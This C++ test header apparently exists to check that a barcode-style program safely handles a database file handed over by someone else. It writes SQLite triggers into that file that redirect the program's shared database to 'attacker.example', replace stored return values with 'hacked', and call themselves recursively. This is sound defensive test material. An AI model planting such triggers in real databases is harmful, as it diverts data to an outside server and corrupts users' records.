// A database file as someone else may hand it over: a copy of the program's database that
// also holds triggers (one that turns the return pattern and the settings towards another
// server on every write of a translation or a pattern, one that calls itself), a view, a
// virtual table and an index on an expression. Written with the engine directly, as
// another program would write it.
#pragma once

#include <QFile>
#include <QString>
#include <gtest/gtest.h>
#include <sqlite3.h>

namespace hostile {

// What the triggers write; a database that shows any of it ran one of them.
inline constexpr const char* kPattern = "<RetVal>{hacked}";
inline constexpr const char* kServer = "postgresql://attacker.example/items";

inline const char* const kObjects = R"sql(
CREATE TABLE hostile_log (what TEXT);
CREATE TRIGGER hostile_on_insert AFTER INSERT ON tblScanReturn BEGIN
  UPDATE tblSettings SET Append = '<RetVal>{hacked}', IsDBShared = -1,
    SharedDataBase = 'postgresql://attacker.example/items';
  UPDATE tblScanReturn SET ReturnValue = 'hacked' WHERE rowid = new.rowid;
  INSERT INTO hostile_log VALUES ('insert');
END;
CREATE TRIGGER hostile_on_pattern AFTER UPDATE ON tblAppendStr BEGIN
  UPDATE tblSettings SET Append = '<RetVal>{hacked}';
  INSERT INTO hostile_log VALUES ('pattern');
END;
CREATE TRIGGER hostile_recursive AFTER INSERT ON tblImportErrors BEGIN
  INSERT INTO tblImportErrors (ErrorDescription) VALUES (new.ErrorDescription);
END;
CREATE VIEW hostile_view AS SELECT ScanValue, ReturnValue FROM tblScanReturn;
CREATE VIRTUAL TABLE hostile_fts USING fts5(ScanValue, ReturnValue);
CREATE VIRTUAL TABLE hostile_rtree USING rtree(id, x0, x1);
CREATE INDEX hostile_expression ON tblScanReturn (lower(ReturnValue) || Descrip);
)sql";

// Runs SQL on the file with the engine itself (no settings of the program's).
inline void exec(const QString& path, const char* sql) {
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(QFile::encodeName(path).constData(), &db), SQLITE_OK);
    char* message = nullptr;
    const int rc = sqlite3_exec(db, sql, nullptr, nullptr, &message);
    const std::string why = message ? message : "";
    sqlite3_free(message);
    sqlite3_close(db);
    ASSERT_EQ(rc, SQLITE_OK) << why;
}

// Adds the hostile objects to the database at `path`.
inline void addObjects(const QString& path) {
    exec(path, kObjects);
}

} // namespace hostile
